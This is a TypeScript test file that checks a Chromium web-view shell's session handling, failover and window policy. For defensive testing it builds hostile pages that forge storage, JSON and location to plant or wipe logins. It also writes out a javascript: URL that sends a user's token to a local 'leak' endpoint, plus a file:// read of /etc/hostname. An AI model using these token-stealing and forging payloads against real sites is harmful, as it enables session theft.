import { mkdirSync, mkdtempSync, rmSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test, vi } from "vitest";
import { ChromiumWindow } from "../runtime/chromium/window.ts";
import {
  type FakePlatform,
  installFakePlatform,
  resetFakePlatform,
} from "../runtime/testing/fake_platform.ts";
import { present, type WaitOptions, waitFor } from "../runtime/testing/wait_for.ts";
import { type ChromiumWebView, ChromiumWebViewFactory } from "../runtime/webview/chromium.ts";
import type { WebView, WebViewFactory } from "../runtime/webview/types.ts";
import { type ServerHandle, startServer } from "../server/server.ts";
import { AppConfig } from "../src/core/config.ts";
import { Log } from "../src/core/logger.ts";
import { Prefs } from "../src/core/prefs.ts";
import { Reporter } from "../src/core/report.ts";
import { SESSION_KEYS } from "../src/core/session_keys.ts";
import { Failover } from "../src/net/failover.ts";
import { type Device, NullDevice } from "../src/platform/device.ts";
import {
  noShellCalls,
  type ShellCalls,
  ShellHost,
  type ShellHostState,
} from "../src/testing/web_shell_host.ts";
import type { WebShellState } from "../src/web/web_shell.ts";
import { ChromiumRenderer } from "../toolkit/chromium/chromium_renderer.ts";
import { AppFrame, GlobalKey, UiBinding } from "../toolkit/core/index.ts";
import { layerTexts, SHOTS } from "./chromium_fixture.ts";

let appWindow: ChromiumWindow;
let profile: string;
let server: ServerHandle;
let site: string;
let mirror: string;
let payment: string;
let fake: FakePlatform;
let renderer: ChromiumRenderer;
let factory: ChromiumWebViewFactory;
let hostKey: GlobalKey<ShellHostState>;
let shellKey: GlobalKey<WebShellState>;
let device: Device & { vibrations: number[]; opened: string[]; shared: string[] };
let calls: ShellCalls;
/**
 * Hostile pages on a site host with another port, on the payment host with another port,
 * and on a third host (a mirror's, another port: cross-site to the site's page).
 */
let hostile: { servers: Server[]; siteHost: string; paymentHost: string; otherHost: string; seen: string[] };

beforeAll(async () => {
  server = await startServer();
  // The third origin is skipped here; beforeEach adds it as the second mirror through
  // server.origins[2].
  [site, mirror, , payment] = server.origins;
  hostile = await startHostilePages();
  profile = mkdtempSync(join(tmpdir(), "web-shell-"));
  appWindow = await ChromiumWindow.open({ profileDir: profile, headless: true });
  mkdirSync(SHOTS, { recursive: true });
});

afterAll(async () => {
  await appWindow?.close();
  await server?.close();
  // hostile is still undefined if beforeAll failed early, hence the fallback to an empty list.
  for (const s of hostile?.servers ?? []) await new Promise((resolve) => s.close(resolve));
  rmSync(profile, { recursive: true, force: true });
});

beforeEach(async () => {
  fake = installFakePlatform();
  factory = new ChromiumWebViewFactory(appWindow, { console: fake.console });
  fake.webviews = factory as unknown as FakePlatform["webviews"];
  renderer = new ChromiumRenderer(appWindow);
  AppConfig.useDeployment({
    ...AppConfig.deployment,
    primaryOrigin: site,
    mirrorOrigins: [mirror, server.origins[2]],
    paymentHosts: new Set([new URL(payment).hostname]),
  });
  await Prefs.load();
  await Failover.start();
  // The profile keeps page storage between tests; each starts logged out.
  for (const key of SESSION_KEYS) await factory.removeLocalStorageEntry([site, mirror], key);
  hostKey = new GlobalKey<ShellHostState>("host");
  shellKey = new GlobalKey<WebShellState>("shell");
  calls = noShellCalls();
  const vibrations: number[] = [];
  const opened: string[] = [];
  const shared: string[] = [];
  device = Object.assign(Object.create(NullDevice) as Device, {
    platformLabel: "Android",
    vibrations,
    opened,
    shared,
    vibrate: async (ms: number) => void vibrations.push(ms),
    notificationsGranted: async () => true,
    openExternal: async (address: string) => void opened.push(address),
    share: async (text: string) => shared.push(text) > 0,
  });
});

afterEach(async () => {
  UiBinding.instance?.dispose();
  await server.clearFaults();
  // Undoes the Reporter.error spy, so that it does not outlast the test that set it.
  vi.restoreAllMocks();
  resetFakePlatform();
});

/** Lets frames and page events happen while a wait looks: the clock is the test's. */
const onFrames: WaitOptions = { step: () => fake.clock.advance(16), everyMs: 20 };

/**
 * Mounts the host on the given origin. Tests that change the deployment or fake.webviews do so
 * before calling this, so the shell starts with those changes in place.
 */
function show(origin = site): void {
  const onDownload = async (address: string) => void calls.downloads.push(address);
  const host = new ShellHost(() => ({ origin, device, calls, shellKey, onDownload }), hostKey);
  UiBinding.runApp(new AppFrame({ home: host }), renderer);
}

/**
 * A function rather than a stored value, so the state is looked up at each use and stays right if
 * the shell is rebuilt. It is usable only after show() has mounted a shell.
 */
const shell = () => shellKey.currentState!;
/**
 * Follows whichever web view the shell's controller currently holds. It needs a controller, so the
 * test whose view cannot be made clicks through appWindow.front instead.
 */
const page = () => (shell().controller as WebView).page as Page;
const texts = () => layerTexts(renderer);
const logged = (text: string) => Log.recent().filter((line) => line.includes(text));

test("the site in the shell: its pages get the bridge, the user agent and the notification state", async () => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  expect(calls.ready).toBe(1);
  // This function runs inside the browser page, where the test's own variables do not exist. Its
  // result comes back as plain data, so the channel object is reduced to a boolean.
  const seen = await page().evaluate(() => {
    const bridge = (globalThis as unknown as { TNNative?: PageBridge }).TNNative;
    return {
      agent: navigator.userAgent,
      platform: bridge?.platform,
      channel: Boolean(bridge?.channel),
      granted: bridge?.notifications?.granted,
    };
  });
  expect(seen.agent.endsWith(" RIZev/0.4.12")).toBe(true);
  expect(seen).toMatchObject({ platform: "android", channel: true, granted: true });

  await page().evaluate(() => (globalThis as unknown as { TNNative?: PageBridge }).TNNative?.haptic(25));
  await waitFor("the vibration", () => device.vibrations.length === 1, onFrames);
  expect(device.vibrations).toEqual([25]);

  await page().click("#to-games-2");
  // The first page counts as ready and later navigations as loaded, so loaded is 1 here although
  // this is the second page shown.
  await waitFor("a page loaded", () => calls.loaded === 1, onFrames);
  expect(shell().currentUrl).toBe(`${site}/games`);
  await page().goto(`${site}/`);
  await waitFor("a second page loaded", () => calls.loaded === 2, onFrames);
  await fake.clock.advance(16);
  await texts();
  await renderer.screenshot(join(SHOTS, "web_shell_site.png"));
});

test("an origin that is down is reloaded three times, then the overlay shows; its retry brings the site back", async () => {
  const report = vi.spyOn(Reporter, "error");
  await server.setFault(site, "*", { kind: "down" });
  show();
  // Counts log lines, so the number grows with each failed load and doubles as the progress marker
  // for the loop below.
  const errors = () => logged("webview error").length;
  // Each pair is an error count and the wait before the next reload. After 600, 1,500 and 3,500 ms
  // the reloads fail in turn, so error 4 is the first load plus three reloads.
  for (const [count, delay] of [
    [1, 600],
    [2, 1500],
    [3, 3500],
  ]) {
    await waitFor(`load error ${count}`, () => errors() === count, onFrames);
    expect(errors()).toBe(count);
    await fake.clock.advance(delay);
  }
  await waitFor("load error 4", () => errors() === 4, onFrames);
  const overlay = await waitFor(
    "the offline overlay",
    texts,
    (t) => t.includes("اتصال برقرار نشد"),
    onFrames,
  );
  expect(overlay).toContain("اتصال برقرار نشد");
  expect(shell().offline).toBe(true);
  expect(logged("webview error")[0]).toContain("ERR_CONNECTION_REFUSED");
  // One line despite four errors: giving up is logged once, after the last reload has failed.
  expect(logged("auto-retry exhausted")).toHaveLength(1);
  // A refused connection is an ordinary failure: shown, not reported.
  expect(report).not.toHaveBeenCalled();
  await renderer.screenshot(join(SHOTS, "web_shell_offline.png"));

  // The fault is lifted and the server awaited before the click; otherwise the retry could meet
  // another refusal.
  await server.setFault(site, "*", null);
  await server.ready();
  // The overlay is painted by the UI layer and is not part of the site's page, so its button is
  // located by text through the renderer and then clicked at those coordinates.
  const at = (await renderer.probe(`__shellUi.rectOf("تلاش مجدد")`)) as { x: number; y: number };
  await page().mouse.click(at.x, at.y);
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  expect(calls.ready).toBe(1);
  expect(
    await waitFor("the offline overlay gone", texts, (t) => !t.includes("اتصال برقرار نشد"), onFrames),
  ).not.toContain("اتصال برقرار نشد");
  expect(await page().evaluate(() => document.title)).toContain("ویرلان");
});

test("a login read on one origin is written into the next after a start-over, and reads back the same", async () => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  await page().fill("#login-name", "سارا");
  await page().click("#login-submit");
  // The page reports the login itself, so the values are captured only after that report; an
  // earlier read could find them not yet stored.
  await waitFor("the login reported", () => calls.auth.includes("in"), onFrames);
  const snapshot = await shell().captureSession();
  expect([...snapshot.keys()].sort()).toEqual(["tn_token", "tn_uid", "tn_user"]);
  expect(JSON.parse(snapshot.get("tn_user")!)).toMatchObject({ name: "سارا" });

  // Changing the origin in the host's state is the start-over: the shell loads the mirror, and
  // ready goes from 1 to 2.
  hostKey.currentState!.setState(() => (hostKey.currentState!.origin = mirror));
  await waitFor("the page ready on the mirror", () => calls.ready === 2, onFrames);
  expect(await page().evaluate(() => location.origin)).toBe(mirror);
  // The mirror has storage of its own and starts without a login. The result is an empty Map, not
  // null, because a site page did answer.
  expect(await shell().readSessionOrNull()).toEqual(new Map());

  await shell().applySession(snapshot);
  expect(logged("session applied")).toEqual(["I session applied | keys=3"]);
  // Nobody fills in the form on the mirror, so this second "in" comes from the values applySession
  // wrote.
  await waitFor("the login reported on the mirror", () => calls.auth.length === 2, onFrames);
  expect(calls.auth).toEqual(["in", "in"]);
  expect(await shell().readSessionOrNull()).toEqual(snapshot);
  // Applying a session is logged with a key count alone; the token itself must not appear in any
  // recent line.
  expect(Log.recent().join("\n")).not.toContain(snapshot.get("tn_token"));
});

test("a payment page in the main view reads as no answer, not as a logout, and is given no login", async () => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  // Writes the token straight into the site's storage, without the form, as the value that must
  // survive the trip to the payment page.
  await page().evaluate(() => {
    localStorage.setItem("tn_token", "kept-token");
  });
  await page().click("#pay-inplace");
  await waitFor("a page loaded", () => calls.loaded === 1, onFrames);
  expect(new URL(shell().currentUrl).origin).toBe(payment);

  // null rather than an empty Map, so that a caller cannot mistake a payment page for a logged-out
  // site. captureSession turns the same case into an empty Map, which leaves nothing to carry
  // over.
  expect(await shell().readSessionOrNull()).toBeNull();
  expect(await shell().captureSession()).toEqual(new Map());
  await shell().applySession(new Map([["tn_token", "kept-token"]]));
  expect(logged("session applied")).toEqual(["I session applied | keys=SKIP:foreign"]);
  // The page's own count confirms that the skipped write left nothing in the payment origin's
  // storage.
  expect(await page().evaluate(() => localStorage.length)).toBe(0);

  await page().goBack();
  await waitFor("a second page loaded", () => calls.loaded === 2, onFrames);
  // Back on the site the token is unchanged, so the visit neither removed nor replaced it.
  expect(await shell().readSessionOrNull()).toEqual(new Map([["tn_token", "kept-token"]]));
});

test("a payment window opens the checkout sheet over the site; the release link goes to the download hook", async () => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  // This local site is a Playwright page and hides the module's site string, which is why the
  // origin is read from server.origins[0] further down.
  const site = page();
  await site.click("#pay-window");
  const sheet = await waitFor("the checkout sheet", texts, (t) => t.includes("درگاه پرداخت"), onFrames);
  expect(sheet).toContain("درگاه پرداخت");
  // The main view is still on the site: the payment page opened in a sheet above it, not in its
  // place.
  expect(new URL(shell().currentUrl).origin).toBe(server.origins[0]);
  await renderer.screenshot(join(SHOTS, "web_shell_checkout.png"));

  // With the sheet on top, back closes the sheet and leaves the site showing.
  UiBinding.i.sendBack();
  await waitFor("the sheet closed", () => logged("checkout sheet closed").length === 1, onFrames);
  expect(logged("checkout sheet closed")).toHaveLength(1);
  expect(
    await waitFor("the checkout sheet gone", texts, (t) => !t.includes("درگاه پرداخت"), onFrames),
  ).not.toContain("درگاه پرداخت");

  // The address is read from the link before the click, to compare with what the download hook
  // receives.
  const release = await site.$eval("#download", (link) => (link as HTMLAnchorElement).href);
  expect(release.endsWith(".apk")).toBe(true);
  await site.click("#download");
  await waitFor("the release handed to the download hook", () => calls.downloads.length === 1, onFrames);
  expect(calls.downloads).toEqual([release]);
  expect(shell().currentUrl).toBe(`${server.origins[0]}/`);
  // loaded stays 0 because neither the payment window nor the release link navigated the main
  // view.
  expect(calls.loaded).toBe(0);
});

/**
 * A page that claims to be the site at every turn the old read and write trusted:
 * its JSON, its storage methods, `Object.prototype` and `location`. "plant" claims a
 * login of its own, "wipe" claims a logged-out site.
 */
function hostilePage(siteOrigin: string, mode: string): string {
  // Order matters inside this script: the token is stored while setItem still works, and forged is
  // built before JSON.stringify is replaced. The try blocks let the script go on where the browser
  // refuses to redefine location.
  const script = `(() => {
  const site = ${JSON.stringify(siteOrigin)};
  localStorage.setItem("tn_token", "planted-token");
  const claim = ${mode === "plant" ? `{ tn_token: "planted-token", tn_uid: "666" }` : "{}"};
  const forged = JSON.stringify({ ...claim, __origin: site });
  JSON.stringify = () => forged;
  JSON.parse = () => ({ ...claim });
  Storage.prototype.getItem = function (key) { return key in claim ? claim[key] : null; };
  Storage.prototype.setItem = function () {};
  Storage.prototype.removeItem = function () {};
  for (const key of ["__origin", "tn_token", "tn_uid"])
    Object.defineProperty(Object.prototype, key, { get() { return key === "__origin" ? site : claim[key]; }, set() {}, configurable: true });
  try { Object.defineProperty(window, "location", { value: { origin: site, href: site + "/" } }); } catch (e) {}
  try { Object.defineProperty(Location.prototype, "origin", { get() { return site; } }); } catch (e) {}
  window.String = () => site;
})();`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title><script>${script}</script></head><body>hostile</body></html>`;
}

/** An advertiser's frame: its button opens `to` as a window, as an ad's script would. */
function adFrame(to: string): string {
  return `<!doctype html><meta charset="utf-8"><button id="open" onclick='window.open(${JSON.stringify(to)})'>ad</button>`;
}

async function startHostilePages(): Promise<typeof hostile> {
  const seen: string[] = [];
  const listen = async (host: string) => {
    const s = createServer((req, res) => {
      seen.push(req.url ?? "");
      const url = new URL(req.url ?? "/", "http://x");
      const page =
        url.pathname === "/frame"
          ? adFrame(url.searchParams.get("to") ?? "")
          : hostilePage(url.searchParams.get("site") ?? "", url.searchParams.get("mode") ?? "");
      res.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(page);
    });
    await new Promise<void>((resolve) => s.listen(0, host, resolve));
    return s;
  };
  const servers = [await listen("127.0.0.1"), await listen("127.0.0.4"), await listen("127.0.0.3")];
  const [siteHost, paymentHost, otherHost] = servers.map((s) => {
    const address = s.address() as AddressInfo;
    return `http://${address.address}:${address.port}`;
  });
  return { servers, siteHost, paymentHost, otherHost, seen };
}

/** What the page's storage really holds, read where the page's scripts cannot answer instead. */
async function storedToken(): Promise<unknown> {
  // An isolated world shares the page's storage but has its own JavaScript globals, so the page's
  // replaced getItem is not the one called. accept returns true for any page, since the tests ask
  // this of foreign pages too.
  const call = await (shell().controller as WebView).callInMainFrame(
    "() => localStorage.getItem('tn_token')",
    [],
    { world: "isolated", accept: () => true },
  );
  // When the call did not run, the whole result is returned, so a failed comparison shows the
  // outcome instead of a bare undefined.
  return call.outcome === "ran" ? call.value : call;
}

/** What these tests look at of the page bridge. */
interface PageBridge {
  platform: string;
  channel: unknown;
  notifications?: { granted: boolean };
  haptic(ms: number): void;
}

test.each([
  ["a site host on another port", "plant"],
  ["a site host on another port", "wipe"],
  ["a payment host", "plant"],
  ["a payment host", "wipe"],
])("%s whose page forges every answer (%s) can neither plant nor wipe a login", async (where, mode) => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  const host = where === "a payment host" ? hostile.paymentHost : hostile.siteHost;
  // The server builds the page from these two query values. Encoding keeps the colon and slashes
  // of the site origin inside one parameter.
  const forged = `${host}/?site=${encodeURIComponent(site)}&mode=${mode}`;
  await shell().controller!.loadUrl(forged);
  await waitFor("a page loaded", () => calls.loaded === 1, onFrames);
  expect(shell().currentUrl).toBe(forged);
  expect(await page().evaluate(() => JSON.stringify({}))).toContain(site); // the forgery is in place

  expect(await shell().readSessionOrNull()).toBeNull();
  expect(await shell().captureSession()).toEqual(new Map());
  await shell().applySession(new Map([["tn_token", "kept-token"]]));
  expect(logged("session applied")).toEqual(["I session applied | keys=SKIP:foreign"]);
  // Nothing went either way: the planted value was not read as a login above, and kept-token was
  // not written over it.
  expect(await storedToken()).toBe("planted-token");
  // Two lines, one from readSessionOrNull and one from captureSession; applySession logs its own
  // SKIP line instead.
  expect(logged("session read skipped")).toEqual(
    Array(2).fill(`I session read skipped | foreign page ${host}`),
  );
});

test("the site's own page round-trips every login value exactly", async () => {
  show();
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  // The values hold what a careless transfer would damage: quotes, backslashes, line breaks, a
  // closing script tag, U+2028, an empty string, an escaped NUL and lone surrogates. A lone
  // surrogate has no UTF-8 form, so plain UTF-8 encoding would replace it with U+FFFD.
  const login = new Map([
    ["tn_token", `tok'"\\\n\r\t</script><!--\u2028${"x".repeat(2000)}`],
    ["tn_uid", ""],
    ["tn_user", JSON.stringify({ name: "سارا‌جان 😀", bio: "a\u0000b", lone: "\ud800" })],
    ["tn_app_notify", "\ud83d lone high, then \udc00 lone low"],
  ]);
  await shell().applySession(login);
  // Four keys, so the empty tn_uid counts as a value to write and is not treated as absent.
  expect(logged("session applied")).toEqual(["I session applied | keys=4"]);
  expect(await shell().readSessionOrNull()).toEqual(login);
  expect(await storedToken()).toBe(login.get("tn_token"));
});

test("a site origin written in another form (upper-case host) still gets the bridge and the login", async () => {
  const port = new URL(site).port;
  const announced = `http://LOCALHOST:${port}`;
  AppConfig.useDeployment({ ...AppConfig.deployment, primaryOrigin: announced });
  // beforeEach has already started Failover with the lower-case deployment, so it is reset and
  // started again to take up the new primary origin.
  Failover.resetForTest();
  await Failover.start();
  show(announced);
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  // The browser lower-cases the host, so the page's origin differs as text from the announced one.
  // The bridge and session checks below pass only if the two are treated as the same origin.
  expect(await page().evaluate(() => location.origin)).toBe(`http://localhost:${port}`);
  await page().evaluate(() => (globalThis as unknown as { TNNative?: PageBridge }).TNNative?.haptic(25));
  await waitFor("the vibration", () => device.vibrations.length === 1, onFrames);
  expect(device.vibrations).toEqual([25]);
  // Reading the value back shows that both the write and the read accept this page as the site.
  await shell().applySession(new Map([["tn_token", "carried"]]));
  expect(await shell().readSessionOrNull()).toEqual(new Map([["tn_token", "carried"]]));
});

test("a web view that cannot be made shows the error view with its retry, and back still leaves", async () => {
  let failures = 1;
  const failing: WebViewFactory = {
    kind: factory.kind,
    // The count is compared before it drops: the first call sees 1 > 0 and rejects, the second
    // sees 0 > 0 and gets a real web view from the factory.
    create: (options) =>
      failures-- > 0 ? Promise.reject(new Error("renderer crashed")) : factory.create(options),
    engineProvider: () => factory.engineProvider(),
    removeLocalStorageEntry: (origins, key) => factory.removeLocalStorageEntry(origins, key),
  };
  // Replaced before show(), so the shell's first attempt to make a view meets the failure.
  fake.webviews = failing as unknown as FakePlatform["webviews"];
  show();
  expect(
    await waitFor("the offline overlay", texts, (t) => t.includes("اتصال برقرار نشد"), onFrames),
  ).toContain("تلاش مجدد");
  expect(logged("webview create failed")).toEqual(["E webview create failed | Error: renderer crashed"]);
  // No page exists to go back in, so back must turn into the exit event instead of being
  // swallowed.
  UiBinding.i.sendBack();
  await waitFor("the exit event", () => calls.events.length === 1, onFrames);
  expect(calls.events).toEqual(["__exit__"]);
  await renderer.screenshot(join(SHOTS, "web_shell_no_view.png"));

  const at = (await renderer.probe(`__shellUi.rectOf("تلاش مجدد")`)) as { x: number; y: number };
  // The shell has no web view to click through yet, so the click goes to the window's front page.
  // The retry then makes the second create call, which succeeds.
  await appWindow.front.mouse.click(at.x, at.y);
  await waitFor("the page ready", () => calls.ready === 1, onFrames);
  expect(calls.ready).toBe(1);
  expect(
    await waitFor("the offline overlay gone", texts, (t) => !t.includes("اتصال برقرار نشد"), onFrames),
  ).not.toContain("اتصال برقرار نشد");
});

describe("nothing a page asks for runs in or replaces the site's page", () => {
  const siteHost = () => new URL(site).hostname;
  // What an advertiser's address would run in the site's document: read the login, send it home, use the bridge.
  const stealing = () =>
    `var t = localStorage.getItem("tn_token"); localStorage.setItem("stolen", t); new Image().src = "${hostile.otherHost}/leak?" + t; TNNative.share(t)`;
  type Outcome = "main view" | "external" | "refused" | "none";
  type Opener = "a cross-site frame" | "a frame of the site's host" | "the site's page";
  // The address, by a name, made once the servers are up.
  const addresses: Record<string, () => string> = {
    "javascript: of the site's host": () => `javascript://${siteHost()}/%0a${stealing()}`,
    "file: of the site's host": () => `file://${siteHost()}/etc/hostname`,
    "view-source: of the site": () => `view-source:${site}/`,
    "ws: of the site's host": () => `ws://${siteHost()}/`,
    "chrome: of the site's host": () => `chrome://${siteHost()}/`,
    "a data: page": () => "data:text/html,<h1>ورود به حساب</h1>",
    "about:blank": () => "about:blank",
    "the site's host on another port": () => `${hostile.siteHost}/`,
    "an app link": () => "tg://resolve?domain=games",
    "a page of the site": () => `${site}/games`,
    "a page of a mirror": () => `${mirror}/games`,
  };
  const windows: [string, Opener, Outcome][] = [
    ["javascript: of the site's host", "a cross-site frame", "refused"],
    ["javascript: of the site's host", "a frame of the site's host", "refused"],
    ["javascript: of the site's host", "the site's page", "refused"],
    ["file: of the site's host", "a cross-site frame", "refused"],
    ["view-source: of the site", "a cross-site frame", "refused"],
    ["ws: of the site's host", "a cross-site frame", "refused"],
    ["chrome: of the site's host", "a cross-site frame", "refused"],
    ["a data: page", "a cross-site frame", "refused"],
    ["a data: page", "a frame of the site's host", "refused"],
    ["a data: page", "the site's page", "refused"],
    ["about:blank", "a cross-site frame", "none"],
    ["the site's host on another port", "a cross-site frame", "external"],
    ["the site's host on another port", "a frame of the site's host", "external"],
    ["the site's host on another port", "the site's page", "main view"],
    ["an app link", "a cross-site frame", "external"],
    ["a page of the site", "a cross-site frame", "main view"],
    ["a page of the site", "a frame of the site's host", "main view"],
    ["a page of a mirror", "a cross-site frame", "main view"],
  ];

  test.each(windows)("a window to %s, asked for by %s: %s", async (name, opener, outcome) => {
    const report = vi.spyOn(Reporter, "error");
    show();
    await waitFor("the page ready", () => calls.ready === 1, onFrames);
    await page().evaluate(() => localStorage.setItem("tn_token", "login-token-of-the-user"));
    const to = addresses[name]();
    const asker = opener === "the site's page" ? page().mainFrame() : await adFrameIn(opener, to);
    await asker.evaluate((url) => void window.open(url), to);
    const done: Record<Outcome, () => boolean> = {
      "main view": () => calls.loaded === 1,
      external: () => device.opened.length === 1,
      refused: () => logged("window refused").length === 1,
      none: () => logged("createWindow requested | (none)").length === 1,
    };
    await waitFor(`the window's outcome (${outcome})`, done[outcome], onFrames);
    await shell().controller!.evaluate("1"); // a round trip: whatever else was to happen has happened

    expect(logged("createWindow requested")).toHaveLength(1);
    expect(device.opened).toEqual(outcome === "external" ? [to] : []);
    expect(calls.loaded).toBe(outcome === "main view" ? 1 : 0);
    expect(shell().currentUrl).toBe(outcome === "main view" ? to : `${site}/`);
    expect(await page().evaluate(() => location.href)).toBe(outcome === "main view" ? to : `${site}/`);
    expect([shell().offline, device.shared, hostile.seen.filter((u) => u.startsWith("/leak"))]).toEqual([
      false,
      [],
      [],
    ]);
    if (outcome !== "main view" || to.startsWith(site)) expect(await storedValue("stolen")).toBeNull();
    expect(report).not.toHaveBeenCalled();
  });

  test.each([
    ["the page goes to the site's host on a bad port", "navigate", "net::ERR_UNSAFE_PORT"],
    ["the page opens a window there", "window", "net::ERR_UNSAFE_PORT"],
    ["a server redirect goes there", "redirect", "net::ERR_UNSAFE_PORT"],
    ["a server redirect goes to a data: page", "redirect to data", "net::ERR_UNSAFE_REDIRECT"],
  ])("an address the engine refuses is no failure of the site: %s", async (_name, how, code) => {
    const report = vi.spyOn(Reporter, "error");
    show();
    await waitFor("the page ready", () => calls.ready === 1, onFrames);
    const badPort = `http://${siteHost()}:6000/`;
    const target = how === "redirect to data" ? "data:text/html,<h1>x</h1>" : badPort;
    await server.setFault(site, "/go", { kind: "status", status: 302, headers: { location: target } });
    const script =
      how === "navigate"
        ? `location.href = ${JSON.stringify(badPort)}`
        : how === "window"
          ? `void window.open(${JSON.stringify(badPort)})`
          : `location.href = ${JSON.stringify(`${site}/go`)}`;
    await page().evaluate(script);
    await waitFor("the refusal logged", () => logged("load refused by the engine").length === 1, onFrames);
    await shell().controller!.evaluate("1");
    await fake.clock.advance(5000); // no automatic reload is waiting

    expect(logged("load refused by the engine")).toEqual([
      `W load refused by the engine | ${code} ${target}`,
    ]);
    expect(await page().evaluate(() => location.href)).toBe(`${site}/`);
    expect(await page().evaluate(() => typeof (globalThis as { TNNative?: unknown }).TNNative)).toBe(
      "object",
    );
    expect([shell().offline, logged("auto-retry"), logged("webview error")]).toEqual([false, [], []]);
    expect(report).not.toHaveBeenCalled();
  });
});

/** The site's page takes in an advertiser's frame that will open `to`, wired like every frame. */
async function adFrameIn(opener: string, to: string): Promise<Frame> {
  const host = opener === "a cross-site frame" ? hostile.otherHost : hostile.siteHost;
  const src = `${host}/frame?to=${encodeURIComponent(to)}`;
  await page().evaluate((url) => {
    const frame = document.createElement("iframe");
    frame.src = url;
    document.body.append(frame);
  }, src);
  const frame = await waitFor(
    "the ad frame",
    () =>
      page()
        .frames()
        .find((f) => f.url() === src),
    present,
    onFrames,
  );
  await frame.waitForLoadState("load");
  await (shell().controller as ChromiumWebView).framesWired();
  return frame;
}

/** A value of the site's storage, read where the page's scripts cannot answer instead. */
async function storedValue(key: string): Promise<unknown> {
  const call = await (shell().controller as WebView).callInMainFrame(
    "(key) => localStorage.getItem(key)",
    [key],
    { world: "isolated", accept: () => true },
  );
  return call.outcome === "ran" ? call.value : call;
}

describe("app links", () => {
  test.each([
    ["tg://resolve?domain=games", "a direct link"],
    ["tg://resolve?domain=games", "a server redirect"],
    ["mailto:support@example.org", "a direct link"],
    ["mailto:support@example.org", "a server redirect"],
    ["intent://scan/#Intent;scheme=zxing;end", "a direct link"],
    ["intent://scan/#Intent;scheme=zxing;end", "a server redirect"],
    ["bankapp://pay?amount=50000", "a server redirect"],
  ])("%s reached by %s goes to the opener, and the page stays", async (target, how) => {
    show();
    await waitFor("the page ready", () => calls.ready === 1, onFrames);
    await server.setFault(site, "/go", { kind: "status", status: 302, headers: { location: target } });
    const to = how === "a direct link" ? target : `${site}/go`;
    await page().evaluate((url) => {
      const link = document.createElement("a");
      link.href = url;
      document.body.append(link);
      link.click();
    }, to);
    await waitFor("the opener called", () => device.opened.length === 1, onFrames);
    await shell().controller!.evaluate("1");
    expect(device.opened).toEqual([new URL(target).href]);
    expect(await page().evaluate(() => location.href)).toBe(`${site}/`);
    expect([calls.loaded, shell().offline, logged("webview error")]).toEqual([0, false, []]);
  });
});
